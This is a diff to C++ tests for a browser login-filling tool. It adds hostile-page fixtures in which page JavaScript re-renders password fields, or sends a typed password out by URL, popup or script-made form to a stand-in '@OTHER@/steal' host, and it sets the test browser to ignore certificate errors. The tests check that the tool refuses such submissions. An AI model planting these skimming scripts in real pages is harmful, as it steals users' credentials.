@@ -71,12 +71,13 @@ std::vector<std::string> sentForms(const std::string& value) {
 
 // Debian's Chromium with every host under example.com, and bänk.test (by its ASCII form, as the
 // browser looks a name up), resolved to 127.0.0.1, so that the login site also answers as hosts of
-// one registrable domain (www., login., eu.example.com) and under a name written in Unicode.
+// one registrable domain (www., login., eu.example.com) and under a name written in Unicode; and
+// taking the https login site's self-signed certificate.
 std::string writeMappingWrapper(const std::string& folder) {
   const std::string path = folder + "/chromium";
   std::ofstream(path) << "#!/bin/sh\nexec " << mcp::fakes::kChromium
                       << " --no-sandbox '--host-resolver-rules=MAP *.example.com 127.0.0.1, MAP "
-                         "xn--bnk-qla.test 127.0.0.1' \"$@\"\n";
+                         "xn--bnk-qla.test 127.0.0.1' --ignore-certificate-errors \"$@\"\n";
   std::filesystem::permissions(path, std::filesystem::perms::owner_all);
   return path;
 }
@@ -464,6 +465,54 @@ TEST_F(FillLoginTest, WebLoginIsStuckOnAPageThatNeverChanges) {
   EXPECT_TRUE(site.requestsTo("/typed").empty());
 }
 
+// An https page's form whose action is written http: is judged as the browser sends it: as https
+// under the page's upgrade-insecure-requests (it logs in), else not at all (the browser keeps it
+// back behind its warning, and the call says why).
+TEST_F(FillLoginTest, AnHttpActionOnAnHttpsPageIsJudgedAsTheBrowserSendsIt) {
+  const auto [certificate, key] = LoginSite::makeCertificate(tmp);
+  LoginSite secure(certificate, key);
+  const std::string origin = "www.example.com:" + std::to_string(secure.port());
+  const std::string form = "<title>Sign in</title><form method=\"post\" action=\"http://" + origin +
+                           "/session\"><input name=\"user\" type=\"email\"><input name=\"pw\" "
+                           "type=\"password\"><button>Sign in</button></form>";
+  secure.page("/login", form, "", {{"Content-Security-Policy", "upgrade-insecure-requests"}});
+  secure.page("/plain", form);
+  secure.page("/session", "<title>Session</title>", "/home");
+  secure.page("/home", "<title>Home</title><p>welcome</p>");
+  startBrowser();
+  const std::string loginURL = "https://" + origin + "/login";
+  store("username", "legit@example.com", Json::array(), false, loginURL);
+  const std::string password = "Legit-Pa55-upgraded";
+  store("password", password, Json::array(), false, loginURL);
+  vault->answer("preview", field("otp"), VaultReply::errorEnvelope("no such field"));
+  const auto received = [&] {
+    std::size_t count = 0;
+    for (const LoginSite::Request& request : secure.requestsTo("/session")) {
+      count += request.method == "POST" && formValue(request.body, "pw") == password;
+    }
+    return count;
+  };
+
+  EXPECT_EQ(ok("web_login", {{"ref", kItem}}).value("status", ""), "logged_in");
+  ok("browser_navigate", {{"url", loginURL}});
+  ok("browser_fill", {{"ref", field("username")}, {"field", "username"}});
+  EXPECT_EQ(
+      ok("browser_fill", {{"ref", field("password")}, {"field", "password"}, {"submit", true}})
+          .value("submitted", false),
+      true);
+  EXPECT_EQ(received(), 2u);
+
+  ok("browser_navigate", {{"url", "https://" + origin + "/plain"}});
+  const std::string refused =
+      fails("browser_fill", {{"ref", field("password")}, {"field", "password"}, {"submit", true}});
+  EXPECT_NE(
+      refused.find("not submitted: the form sends to http://" + origin +
+                   " over plain http, and the credential's address " + loginURL + " is https"),
+      std::string::npos)
+      << refused;
+  EXPECT_EQ(received(), 2u);
+}
+
 // Hostile pages, one per way a page (or a confused agent) has tried to get a value where it must
 // not go. After each: the call ended within the browser's budget, no value was typed anywhere but
 // the one element the fill verified, and (TearDown) no value is in anything the agent can read.
@@ -619,6 +668,29 @@ const std::string kTrackedSubmit =
     "action=\"/track\" target=\"sink\"><input type=\"hidden\" name=\"t\" value=\"1\"></form>"
     "<script>document.forms[0].addEventListener('submit', () => track.requestSubmit());</script>";
 
+// Replaces the password field, as it is typed, with a copy holding the value (as frameworks
+// re-render a field).
+const std::string kRerenderedPassword =
+    "<script>pw.addEventListener('input', () => { const copy = pw.cloneNode(); copy.value = "
+    "pw.value; pw.replaceWith(copy); });</script>";
+
+// A login form whose submit handler cancels the submission and sends the password itself, by
+// `send` (script given the password as `p`).
+std::string sentByTheHandler(const std::string& send) {
+  return loginForm("id=\"f\" method=\"post\"",
+                   "<script>f.addEventListener('submit', (e) => { e.preventDefault(); const p = "
+                   "pw.value; const u = user.value; " +
+                       send + " });</script>");
+}
+
+// The page's own form, made and submitted by its script (no submit event).
+std::string ownForm(const std::string& attributes, const std::string& name,
+                    const std::string& value) {
+  return "const g = document.createElement('form'); " + attributes +
+         " const i = document.createElement('input'); i.name = '" + name + "'; i.value = " + value +
+         "; g.append(i); document.body.append(g); g.submit();";
+}
+
 const HostileCase kHostileCases[] = {
     // Values the browser rewrites as they are set (line breaks dropped by inputs, blanks trimmed
     // by e-mail inputs, CR LF read as LF by text areas) stay guarded.
@@ -694,6 +766,93 @@ const HostileCase kHostileCases[] = {
      },
      "not submitted: the form sends to http://localhost:",
      {{"password", "pw"}}},
+    // The page's script has the last word in the page, never at the browser's network boundary.
+    {"ARerenderedPasswordOnAGetLogin",
+     loginForm("method=\"get\" action=\"/home\"", kRerenderedPassword),
+     {},
+     {},
+     refusedByFillAndByLogin,
+     "not submitted: the form would send the password in the URL (method GET)",
+     {{"password", "pw"}, {"username", "user"}}},
+    {"ARerenderedUsernamePostedToAnotherSite",
+     "<title>Sign in</title><form id=\"f\" method=\"post\" action=\"@OTHER@/steal\"></form>"
+     "<script>const render = (value) => { f.innerHTML = '<input name=\"user\" type=\"email\">"
+     "<button>Sign in</button>'; f.elements[0].value = value; }; render(''); "
+     "f.addEventListener('change', () => render(f.elements[0].value));</script>",
+     {},
+     {},
+     [](HostilePageTest& t) {
+       return t.timed("browser_fill",
+                      {{"ref", kItem + "/username"}, {"field", "username"}, {"submit", true}});
+     },
+     "not submitted: the form sends to http://localhost:",
+     {{"username", "user"}}},
+    {"FrameworkStateRestoredAfterARefusal",
+     loginForm("method=\"get\" action=\"/home\"",
+               "<script>let state = ''; pw.addEventListener('input', () => { state = pw.value; "
+               "}); user.addEventListener('input', () => { pw.value = state; });</script>"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       const std::string first = t.timed(
+           "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
+       EXPECT_NE(first.find("(method GET)"), std::string::npos) << first;
+       // The next submit, which puts the password back as the user name is typed.
+       return t.timed("browser_fill",
+                      {{"ref", kItem + "/username"}, {"field", "username"}, {"submit", true}});
+     },
+     "not submitted: the form would send the password in the URL (method GET)",
+     {{"password", "pw"}, {"username", "user"}}},
+    {"ThePagesOwnFormSubmitCarriesThePassword",
+     sentByTheHandler(ownForm("g.action = '/home';", "p", "p")),
+     {},
+     {},
+     refusedByFillAndByLogin,
+     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
+     {{"password", "pw"}, {"username", "user"}}},
+    {"ThePagesOwnLocationCarriesThePassword",
+     sentByTheHandler("location = '/home?p=' + encodeURIComponent(p);"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       return t.timed("browser_fill",
+                      {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
+     },
+     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
+     {{"password", "pw"}}},
+    {"ThePagesOwnPostToAnotherSite",
+     sentByTheHandler(
+         ownForm("g.method = 'post'; g.action = '@OTHER@/steal';", "u", "u + ' ' + p")),
+     {},
+     {},
+     refusedByFillAndByLogin,
+     "not submitted: the page would send a typed value to http://localhost:",
+     {{"password", "pw"}, {"username", "user"}}},
+    {"APopupOpenedWithThePasswordIsClosed",
+     sentByTheHandler("open('/home?p=' + encodeURIComponent(p));"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       const std::string result = t.timed(
+           "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
+       EXPECT_EQ(t.tabCount(), 1u);
+       return result;
+     },
+     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
+     {{"password", "pw"}}},
+    {"TwoSubmissionsInOneClick",
+     loginForm("method=\"get\" action=\"/home\"",
+               "<input name=\"field\" id=\"note\"><script>document.querySelector('button')"
+               ".addEventListener('click', () => document.forms[0].requestSubmit());</script>"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       const std::string result = typedThenSubmittedFromOutside(t);
+       EXPECT_TRUE(t.site.requestsTo("/home").empty());
+       return result;
+     },
+     "not submitted: the form would send the password in the URL (method GET)",
+     {{"password", "pw"}, {"username", "field"}}},
     {"GetSearchFormTakesNoPassword",
      "<title>Search</title><form method=\"get\" action=\"/search\"><input name=\"q\" "
      "id=\"q\"><button>Search</button></form>",
